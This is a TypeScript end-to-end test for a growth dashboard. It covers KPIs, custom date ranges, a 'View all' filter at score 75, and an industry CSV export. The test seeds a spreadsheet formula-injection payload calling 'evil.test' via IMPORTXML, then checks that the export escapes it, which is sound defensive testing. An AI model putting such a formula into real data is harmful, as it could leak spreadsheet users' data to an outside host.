// The numbers of the growth area: the dashboard over 30 days and over a custom range (nothing asked
// while the range runs backwards), "View all" opening Companies at a score of 75, and the industry
// segment's CSV through the Save dialog, byte for byte, with an industry that reads as a formula.
import { test } from "node:test";
import assert from "node:assert/strict";
import { existsSync, mkdtempSync, readFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { double, useServiceDouble } from "../../lib/double.js";
import { useSignedInApp } from "../../lib/shared.js";
import { until } from "../../lib/until.js";
import { companyRows, firstColumn, growthApi, MANAGER, openGrowth, shots } from "./support.js";

useServiceDouble();
const saveDir = mkdtempSync(join(tmpdir(), "corvanta-growth-csv-")) + "/";
const app = useSignedInApp(MANAGER, { env: { CORVANTA_TEST_SAVE_PATH: saveDir } });

const FORMULA = '=IMPORTXML("http://evil.test","//a")';
/** Every cell in double quotes with inner quotes doubled; text a spreadsheet would run gets an apostrophe. */
const cell = (v: string | number) => {
  const s = String(v);
  return `"${(typeof v === "string" && /^[=+\-@\t\r]/.test(s) ? `'${s}` : s).replace(/"/g, '""')}"`;
};
const day = (ms: number) => new Date(ms).toISOString().slice(0, 10);

test("dashboard over 30 days and a custom range, View all at 75, the industry CSV saved", async () => {
  await growthApi("POST", "/companies", { name: "Formula Works", industry: FORMULA });
  const { page } = await app();
  await openGrowth(page, "Dashboard");
  const board = page.getByTestId("growth-dashboard");
  const month = await growthApi("GET", "/analytics/summary?range=30d");
  await until("the 30 days shown", async () => (await board.getAttribute("data-settled")) === JSON.stringify({ range: "30d" }));
  for (const key of ["companiesDiscovered", "highFitProspects", "emailsSent"]) {
    assert.equal(await page.getByTestId(`kpi-${key}`).textContent(), month.kpis[key].toLocaleString("en-IN"), key);
  }
  assert.equal(await page.getByRole("list", { name: "Key figures" }).getByRole("listitem").count(), 10);
  const points = (await growthApi("GET", "/analytics/timeseries?range=30d")).series.length;
  for (const chart of ["chart-discovered", "chart-qualification", "chart-sent"]) {
    assert.equal(await page.getByTestId(chart).locator("g").first().locator("[data-point]").count(), points, chart);
  }
  await shots(page, "growth-dashboard");

  // Custom: the last two days; then a start after the end asks nothing.
  await page.getByRole("group", { name: "Range" }).getByRole("button", { name: "Custom" }).click();
  const from = day(Date.now() - 86_400_000);
  const to = day(Date.now());
  await page.getByLabel("From").fill(from);
  const custom = await growthApi("GET", `/analytics/summary?range=custom&from=${from}&to=${to}`);
  await until("the custom range shown", async () => (await board.getAttribute("data-settled")) === JSON.stringify({ range: "custom", from, to }));
  assert.equal(await page.getByTestId("kpi-companiesDiscovered").textContent(), custom.kpis.companiesDiscovered.toLocaleString("en-IN"));
  const asked = (await double.requests("/growth/analytics/summary")).length;
  await page.getByLabel("From").fill(day(Date.now() + 2 * 86_400_000));
  await page.getByText("The start date must not be after the end date.").waitFor();
  assert.equal((await double.requests("/growth/analytics/summary")).length, asked, "a backwards range asks nothing");

  // "View all": Companies with the floor of 75.
  const best = page.getByRole("list", { name: "High-fit prospects" }).getByRole("listitem");
  assert.equal(await best.count(), Math.min(10, (await growthApi("GET", "/companies?icpMin=75&pageSize=1")).total));
  await page.getByRole("link", { name: "View all" }).click();
  assert.equal(await page.getByLabel("ICP score ≥").inputValue(), "75");
  const strong = ((await growthApi("GET", "/companies?icpMin=75&pageSize=25")).items as Array<{ name: string }>).map((c) => c.name).sort();
  await until("Companies at 75 and above", async () => JSON.stringify((await firstColumn(companyRows(page))).sort()) === JSON.stringify(strong));

  await openGrowth(page, "Analytics");
  await page.getByRole("table", { name: "Conversion by segment" }).getByText(FORMULA, { exact: true }).waitFor();
  const rows = (await growthApi("GET", "/analytics/breakdown?by=industry")).rows as Array<Record<string, string | number>>;
  const expected =
    [
      "segment,companies,avg_icp_score,demo_plus,customers,conversion_rate_pct",
      ...rows.map((r) => [r.segment, r.companies, r.avgIcpScore, r.demoPlus, r.customers, r.conversionRatePct].map((v) => cell(v!)).join(",")),
    ]
      .map((line, i) => (i === 0 ? line.split(",").map(cell).join(",") : line))
      .join("\n") + "\n";
  await shots(page, "growth-analytics");
  await page.getByRole("button", { name: "CSV", exact: true }).click();
  await page.getByText("CSV exported").waitFor();
  const file = join(saveDir, `growth-analytics-industry-${day(Date.now())}.csv`);
  await until("the saved CSV", () => existsSync(file) && readFileSync(file, "utf8").length > 0);
  assert.equal(readFileSync(file, "utf8"), expected);
  assert.ok(expected.includes(`"'=IMPORTXML(""http://evil.test"",""//a"")"`));
});
